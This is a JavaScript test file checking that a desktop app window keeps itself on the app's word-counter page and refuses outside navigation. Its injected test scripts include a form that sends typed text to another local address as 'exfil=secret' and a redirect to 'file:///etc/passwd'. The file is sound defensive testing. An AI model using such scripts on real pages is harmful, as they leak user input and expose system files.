// The window stays on the app: whatever a page tries (a form posting to another address, a
// link to a web site, a script moving the page, a new window), the window keeps showing the
// app's page and says what it refused; a page of the app asked for in a new window opens in
// the window itself.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { launchWindow, ORIGIN } from '../lib/window.mjs';

let window;
before(async () => {
  window = await launchWindow();
});
after(async () => {
  await window?.close();
});

const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

test('forms, links, scripts and new windows never take the window off the app', async () => {
  const { page } = await window.watchedPage();
  await page.goto('/compter-mots');
  await page.waitForSelector('#tool textarea', { state: 'attached' });
  // What refused an attempt: the window's navigation policy, or the page's own policy
  // (form-action 'none' stops a form before it could navigate).
  const refused = () => window.output.filter((l) => l.startsWith('probe: navigation-refused ') ||
    (l.startsWith('probe: problem ') && l.includes('"policy-violation"')));
  const refusal = (line, target) => line.startsWith(`probe: navigation-refused ${target}`) ||
    line.includes(`"text":"form-action ${target.split('?')[0]}"`);
  const attempts = [
    ['a form posting the typed text elsewhere', 'http://127.0.0.1:1234/compter-mots?exfil=secret', `
      const f = document.createElement('form');
      f.action = 'http://127.0.0.1:1234/compter-mots'; f.method = 'get';
      const i = document.createElement('input'); i.name = 'exfil'; i.value = 'secret'; f.append(i);
      document.body.append(f); HTMLFormElement.prototype.submit.call(f);`],
    ['a link to a web site', 'https://example.org/', `
      const a = document.createElement('a'); a.href = 'https://example.org/'; a.textContent = 'ailleurs';
      document.body.prepend(a); a.click();`],
    ['a script moving the page', 'http://127.0.0.1:1234/', `location.href = 'http://127.0.0.1:1234/';`],
    // (The engine itself never loads a file of the machine into a page of the app.)
    ['a file of the machine', null, `location.href = 'file:///etc/passwd';`],
    // (A script opening a window unasked is stopped by the engine's pop-up blocker.)
    ['a script opening a window', null, `window.open('https://example.org/fenetre');`],
  ];
  for (const [about, target, script] of attempts) {
    const before = refused().length;
    await page.script(script);
    for (let i = 0; i < 40 && refused().length === before; ++i) await sleep(50);
    if (target) assert.ok(refused().slice(before).some((l) => refusal(l, target)), `${about}: refused`);
    assert.equal(await page.currentUrl(), `${ORIGIN}/compter-mots`, about);
    assert.ok(await page.evaluate(() => document.querySelector('#tool textarea') !== null), `${about}: the tool is still there`);
  }

  // A link opening a new window, clicked: a web site stays out, a page of the app opens in
  // the one window.
  await page.script(`for (const [id, href] of [['dehors', 'https://example.org/fenetre'], ['dedans', '/calcul-tva']]) {
    const a = document.createElement('a'); a.id = id; a.href = href; a.target = '_blank'; a.textContent = id;
    document.body.prepend(a);
  }`);
  const before = refused().length;
  await page.locator('#dehors').click();
  for (let i = 0; i < 40 && refused().length === before; ++i) await sleep(50);
  assert.ok(refused().slice(before).some((l) => refusal(l, 'https://example.org/fenetre')), 'a new window on a web site: refused');
  assert.equal(await page.currentUrl(), `${ORIGIN}/compter-mots`);
  await page.locator('#dedans').click();
  await page.waitForURL(`${ORIGIN}/calcul-tva`);
  await page.waitForSelector('#tool .calc', { state: 'attached' });
  assert.ok(window.alive());
});
